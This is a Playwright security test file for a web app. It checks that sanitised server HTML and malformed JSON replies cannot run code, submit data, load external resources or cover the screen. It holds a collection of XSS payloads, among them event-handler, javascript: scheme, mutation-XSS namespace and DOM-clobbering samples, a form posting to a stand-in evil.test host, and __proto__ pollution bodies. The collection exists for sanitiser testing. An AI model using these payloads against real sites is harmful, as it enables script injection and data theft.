/*
 * Sends hostile markup and malformed replies through the demo server and checks what the app makes
 * of them. The hostile samples are joined into one payload that fills four replies; survivors then
 * reads the live DOM, shadow roots included, and expectHarmless adds the checks that need taps or
 * the state of the page. The malformed replies take another path: each case walks landing,
 * article, menu and videos, and shownText gathers the text to be judged. Routes and request
 * listeners have to be in place before openApp, because the landing texts are loaded as the app
 * starts.
 */
import type { Locator, Page } from '@playwright/test';
import type { Scenario } from '../demo-server/server.mjs';
import { dropInertParseReports, expect, test } from './support/app';

// Each entry tries to run code, submit, load from elsewhere or cover the screen. Handlers write
// to window.top.__pwned; an inline handler that survived would also trip the page's CSP, which
// the test run reports as a console error.
const hostile: [name: string, html: string][] = [
  ['script tag', '<script>top.__pwned="script"</script>'],
  ['img onerror', '<img src="x" onerror="top.__pwned=\'img\'">'],
  ['svg onload', '<svg onload="top.__pwned=\'svg\'"><circle r="4"></circle></svg>'],
  ['svg script', '<svg><script>top.__pwned="svg-script"</script></svg>'],
  ['svg animate', '<svg><animate onbegin="top.__pwned=\'animate\'" attributeName="x" dur="1s"></animate></svg>'],
  ['details ontoggle', '<details open ontoggle="top.__pwned=\'details\'"><summary>More</summary>inside</details>'],
  ['autofocus onfocus', '<input autofocus onfocus="top.__pwned=\'focus\'">'],
  ['body onload', '<body onload="top.__pwned=\'body\'">'],
  ['video source onerror', '<video><source onerror="top.__pwned=\'video\'"></video>'],
  ['javascript link', '<a href="javascript:top.__pwned=\'link\'">js link</a>'],
  ['obfuscated scheme', '<a href="jAvA&#x09;sCrIpT&colon;top.__pwned=\'link2\'">js link 2</a>'],
  ['control char scheme', '<a href="&#14;javascript:top.__pwned=\'link3\'">js link 3</a>'],
  ['data link', '<a href="data:text/html,&lt;script&gt;top.__pwned=1&lt;/script&gt;">data link</a>'],
  ['area', '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:top.__pwned=\'area\'"></map>'],
  [
    'math namespace',
    '<math><mtext><table><mglyph><style><img src="x" onerror="top.__pwned=\'math\'"></style></mglyph></table></mtext></math>',
  ],
  ['svg namespace', '<svg></p><style><a id="</style><img src=x onerror=top.__pwned=\'ns\'>">'],
  ['noscript', '<noscript><p title="</noscript><img src=x onerror=top.__pwned=\'noscript\'>"></p></noscript>'],
  ['template', '<template><img src="x" onerror="top.__pwned=\'template\'"></template>'],
  ['iframe', '<iframe src="http://evil.test/frame"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;top.__pwned=\'srcdoc\'&lt;/script&gt;"></iframe>'],
  ['object and embed', '<object data="http://evil.test/o"></object><embed src="http://evil.test/e">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.test/refresh">'],
  ['base', '<base href="http://evil.test/">'],
  ['stylesheet', '<link rel="stylesheet" href="http://evil.test/x.css"><style>*{display:none}</style>'],
  [
    'form posting elsewhere',
    '<form action="http://evil.test/steal" method="post"><input name="q" value="1"><button>Send form</button></form>',
  ],
  ['formaction', '<button formaction="http://evil.test/steal2">Send 2</button><input type="image" src="x">'],
  ['style overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">STYLE OVERLAY</div>'],
  ['class overlay', '<div class="slide-nav title-bar">CLASS OVERLAY</div>'],
  ['popover', '<div popover="manual" id="pop">POP</div><button popovertarget="pop">open pop</button>'],
  ['dialog', '<dialog open>DIALOG</dialog>'],
  ['slot', '<slot></slot><span slot="x">slotted</span>'],
  [
    'clobbering',
    '<img name="getElementById"><a id="tab-driving">clobber</a><form id="x"><input name="attributes"></form>',
  ],
  ['data attributes', '<p data-x="1" data-action="go">data</p>'],
];

/**
 * The samples share one text, so an unclosed tag in one also acts on those after it. The last
 * paragraph is the marker the tests wait for: once it shows, the text has been drawn to its end.
 * Its class p-10 is one the app keeps, which lets a test count the drawn copies.
 */
const payload = `${hostile.map(([, h]) => h).join('\n')}<p class="p-10">END-OF-PAYLOAD</p>`;

const FORBIDDEN =
  'script, style, link, meta, base, template, noscript, iframe, frame, object, embed, form, input, button, select, textarea, svg, math, dialog, slot';

/** The classes the school's texts are written with; any other would take one of the app's own looks. */
const SCHOOL_CLASSES = 'package-1 package-2 note abt-img p-2 p-3 p-5 p-6 p-8 p-9 p-10 p-11 p-12'.split(' ');
/**
 * A function given to page.evaluate runs in the browser and can't see this module's constants, so
 * both lists travel as its serialised argument.
 */
const CHECKED = [FORBIDDEN, SCHOOL_CLASSES] as const;

/** Everything that survived inside the app's rich text containers, on every screen. */
function survivors(page: Page) {
  // Gives one line of text for each finding instead of a yes or no, so a failed comparison with
  // the empty list names what got through.
  return page.evaluate(([forbidden, schoolClasses]) => {
    const out: string[] = [];
    // querySelectorAll stops at a shadow boundary. The walk therefore searches one root, then
    // calls itself for the open shadow root of any element in it, which is how it gets from the
    // document down to the screens.
    const walk = (root: Document | ShadowRoot) => {
      for (const rich of root.querySelectorAll('.rich')) {
        for (const el of rich.querySelectorAll(forbidden)) out.push(`element ${el.tagName.toLowerCase()}`);
        for (const el of rich.querySelectorAll('*')) {
          for (const attr of el.getAttributeNames()) {
            // The anchors matter here: ^on takes any event handler, ^popover also takes
            // popovertarget, and action$ takes both action and formaction. An attribute that fits
            // two alternatives, such as data-action, is still reported once.
            if (/^on|^style$|^popover|^srcdoc$|action$|^data-|^slot$/.test(attr)) out.push(`attribute ${attr}`);
          }
          for (const attr of ['href', 'src', 'srcset', 'action', 'xlink:href']) {
            const v = el.getAttribute(attr);
            // A relative address has no scheme: in img/a.png the slash ends the match before any
            // colon, the result is undefined and the address passes. For mailto:x the group holds
            // mailto, which is on the list.
            const scheme = v === null ? undefined : /^\s*([a-z][a-z0-9+.-]*):/i.exec(v)?.[1]?.toLowerCase();
            if (scheme && !['http', 'https', 'mailto', 'tel'].includes(scheme)) out.push(`address ${attr}=${v}`);
          }
          for (const name of el.classList) if (!schoolClasses.includes(name)) out.push(`class ${name}`);
          // Browsers expose named elements as properties of the document or of their form, so a
          // picture named getElementById could stand in front of the real method. The prefix keeps
          // names from the text apart from built-in ones. The name attribute is looked at where
          // there is no id.
          const id = el.getAttribute('id') ?? el.getAttribute('name');
          if (id && !id.startsWith('user-content-')) out.push(`name ${id}`);
          const pos = getComputedStyle(el).position;
          if (pos === 'fixed' || pos === 'sticky') out.push(`position ${pos}`);
        }
        // Nothing in the text may reach outside its own box.
        const box = rich.getBoundingClientRect();
        for (const el of rich.querySelectorAll('*')) {
          const r = el.getBoundingClientRect();
          // One pixel of slack absorbs fractional layout. With the box starting at 20, an
          // absolutely placed element at 18 is reported, since 18 is less than 19, while one at
          // 19.5 is not.
          if (getComputedStyle(el).position === 'absolute' && (r.left < box.left - 1 || r.top < box.top - 1))
            out.push(`outside ${el.className}`);
        }
      }
      for (const el of root.querySelectorAll('*')) if (el.shadowRoot) walk(el.shadowRoot);
    };
    walk(document);
    return out;
  }, CHECKED);
}

/**
 * Expects the given screen to be drawn already, and reads the DOM before tapping anything, so the
 * findings describe the text as it was first shown.
 */
async function expectHarmless(page: Page, screen: Locator, evil: string[]) {
  expect(await survivors(page)).toEqual([]);
  // Whatever is left of the links and the form's button: tapping it goes nowhere.
  await page.evaluate(() => {
    const walk = (root: Document | ShadowRoot) => {
      // click() called in the page also reaches links that are hidden or have no size, where a
      // Playwright click would wait for them to become visible and time out.
      for (const a of root.querySelectorAll('.rich a, .rich area')) (a as HTMLElement).click();
      for (const el of root.querySelectorAll('*')) if (el.shadowRoot) walk(el.shadowRoot);
    };
    walk(document);
  });
  // The sanitiser may leave a button's label behind as plain text or drop it, so this looks for
  // the words and not for a role. With no match the loop does nothing.
  const leftovers = screen.getByText(/Send form|Send 2|open pop/).filter({ visible: true });
  for (const label of await leftovers.all()) await label.click();
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  expect(await page.evaluate(() => document.querySelector(':popover-open, dialog[open]'))).toBeNull();
  expect(evil).toEqual([]);
}

test.describe('server HTML', () => {
  test.beforeEach(async ({ page }) => {
    // An aborted request still raises the page's request event, so the listeners in the tests
    // record it although nothing is fetched.
    await page.route('http://evil.test/**', (route) => route.abort());
  });

  const everywhere: Scenario = {
    aboutUs: { body: { post_content: payload } },
    services: { body: { post_content: payload } },
    getSingleNews: { body: { ID: 31, post_title: 'Hostile', post_content: payload } },
    getMultipleVideo: { body: [{ video_id: 'clip1', img_url: '', author: 'x', title: payload }] },
  };

  test('on the landing screen and the article: nothing runs, submits, loads from elsewhere or covers the screen', async ({
    page,
    openApp,
    pageErrors,
  }) => {
    // One array for the whole test: the listener fills it and each expectHarmless call compares it
    // with the empty list. A request that starts late on one screen therefore still fails the
    // check on the next.
    const evil: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('evil.test')) evil.push(r.url());
    });
    await openApp({ scenario: everywhere });
    const landing = page.locator('homenew-page');
    await expect(landing.getByRole('tabpanel').getByText('END-OF-PAYLOAD')).toBeVisible();
    // Both copies are in the landing's DOM before a tab is switched, so the first survivors call
    // already reads them both.
    await expect(landing.locator('.rich .p-10')).toHaveCount(2);
    // Still reachable: nothing lies over the title bar or the form.
    await landing.getByRole('button', { name: 'Menu' }).click({ trial: true });
    // A trial click makes the checks of a real one, including that the button itself would receive
    // the pointer, and then doesn't press. An overlay left by the payload would make it time out.
    await landing.getByRole('button', { name: 'LOGIN' }).click({ trial: true });
    await expectHarmless(page, landing, evil);

    await landing.getByRole('tab', { name: /our services/i }).click();
    await expect(landing.getByRole('tabpanel')).toContainText('END-OF-PAYLOAD');
    await expectHarmless(page, landing, evil);

    await landing.locator('.carousel-slide').first().getByRole('button').click();
    const article = page.locator('newsinner-page');
    await expect(article.getByText('END-OF-PAYLOAD')).toBeVisible();
    await article.getByRole('button', { name: 'Back' }).click({ trial: true });
    await expectHarmless(page, article, evil);
    dropInertParseReports(pageErrors);
  });

  test('in video titles: the same', async ({ page, openApp, pageErrors }) => {
    const evil: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('evil.test')) evil.push(r.url());
    });
    await openApp({ scenario: everywhere });
    await page.locator('homenew-page').getByRole('button', { name: 'Menu' }).click();
    await page.locator('popover-page').getByRole('button', { name: 'Videos' }).click();
    const videos = page.locator('promovideos-page');
    await expect(videos.getByText('END-OF-PAYLOAD')).toBeVisible();
    await videos.getByRole('button', { name: 'Back' }).click({ trial: true });
    await expectHarmless(page, videos, evil);
    // The row still plays its own video.
    await videos.getByRole('listitem').first().locator('.author').click();
    // clip1 is the video_id of the reply, so the frame was built from the record. The iframe
    // samples inside the title carry other addresses.
    await expect(videos.locator('iframe')).toHaveAttribute('src', /\/embed\/clip1\?rel=0$/);
    dropInertParseReports(pageErrors);
  });
});

/** Text of the whole app, shadow roots included. */
function shownText(page: Page): Promise<string> {
  // Script and style elements are passed over because their text nodes are code. Styles aren't
  // consulted, so hidden text counts too. An element with a shadow root has that root read first
  // and then its own children, which the root's slots don't contain as child nodes.
  return page.evaluate(() => {
    const parts: string[] = [];
    const walk = (root: Document | ShadowRoot | Element) => {
      for (const node of root.childNodes) {
        if (node.nodeType === Node.TEXT_NODE) parts.push(node.textContent ?? '');
        else if (node instanceof Element && node.localName !== 'script' && node.localName !== 'style') {
          if (node.shadowRoot) walk(node.shadowRoot);
          walk(node);
        }
      }
    };
    walk(document.body);
    // The blank keeps neighbouring text nodes from running together into a word that the caller's
    // pattern would match.
    return parts.join(' ');
  });
}

test.describe('malformed replies', () => {
  // Ten characters repeated 110,000 times make 1,100,000, a little over the megabyte the case is
  // named for.
  const bigText = `<p>${'long text '.repeat(110_000)}</p>`;
  // Some replies are spelled out as JSON text under broken. Written in an object literal, a
  // __proto__ key would set the prototype instead of creating a property, and a cut-off body can't
  // be expressed as a value at all.
  const cases: [name: string, scenario: Scenario][] = [
    [
      'wrong shapes',
      {
        getNews: { body: { ID: 1 } },
        aboutUs: { body: [] },
        services: { body: 'text' },
        getSingleVideo: { body: null },
        getSingleNews: { body: [] },
        getMultipleVideo: { body: { video_id: 'x' } },
      },
    ],
    [
      'wrong field types',
      {
        getNews: { body: [null, 5, 'x', [], { ID: { a: 1 }, post_title: { a: 1 }, img: { src: 'y' } }] },
        aboutUs: { body: { post_content: { html: '<b>x</b>' } } },
        services: { body: { post_content: 42 } },
        getSingleVideo: { body: { video_id: ['a'] } },
        getSingleNews: { body: { post_title: ['t'], post_content: 7, img: 5 } },
        getMultipleVideo: {
          body: [null, 1, { title: { a: 1 }, author: ['x'], img_url: 'javascript:alert(1)', video_id: 5 }],
        },
      },
    ],
    [
      'broken bodies and failures',
      {
        getNews: { broken: '{"a":' },
        aboutUs: { broken: '' },
        services: { status: 500 },
        getSingleVideo: { broken: '\uFEFF{"video_id":"bom1"}' },
        getSingleNews: { status: 404 },
        getMultipleVideo: { broken: 'null' },
      },
    ],
    [
      'prototype keys and a 1 MB text',
      {
        getNews: { broken: '[{"__proto__":{"post_title":"polluted","img":"javascript:x"},"ID":1}]' },
        aboutUs: { body: { post_content: bigText } },
        services: { broken: '{"__proto__":{"post_content":"<b>polluted</b>"}}' },
        getSingleNews: { broken: '{"constructor":{"prototype":{"x":1}},"post_title":"Fine"}' },
        getMultipleVideo: { broken: '[{"__proto__":{"author":"polluted"},"video_id":"ok"}]' },
      },
    ],
  ];

  for (const [name, scenario] of cases) {
    test(`${name}: nothing throws, nothing odd is shown`, async ({ page, openApp }) => {
      await openApp({ scenario });
      const landing = page.locator('homenew-page');
      await expect(landing.getByRole('button', { name: 'LOGIN' })).toBeVisible();
      const slide = landing.locator('.carousel-slide').first();
      // A news reply of the wrong shape may leave the carousel without slides, and the article
      // part is then skipped. count() reads the number at once and doesn't wait, hence the wait
      // for LOGIN before it.
      if (await slide.count()) {
        await slide.getByRole('button').click();
        await expect(page.locator('newsinner-page')).toHaveCount(1);
        await page.locator('newsinner-page').getByRole('button', { name: 'Back' }).click();
        await expect(page.locator('newsinner-page')).toHaveCount(0);
      }
      await landing.getByRole('button', { name: 'Menu' }).click();
      await page.locator('popover-page').getByRole('button', { name: 'Videos' }).click();
      await expect(page.locator('promovideos-page').getByRole('heading', { name: /videos/i })).toBeVisible();
      const text = await shownText(page);
      // These are the traces of values turned into text unchecked: a title of { a: 1 } would read
      // [object Object], and a missing field undefined. The pattern matches anywhere, so wording
      // of the app's own that contains null would fail here too.
      expect(text).not.toMatch(/\[object|undefined|null|polluted|NaN/);
      // The in operator follows the prototype chain. If a reply had written to Object.prototype,
      // post_title would be found even in a fresh empty object.
      expect(await page.evaluate(() => ['post_title', 'post_content', 'author', 'x'].filter((k) => k in {}))).toEqual(
        [],
      );
      expect(await page.locator('iframe[src*="javascript"], img[src^="javascript"]').count()).toBe(0);
    });
  }
});
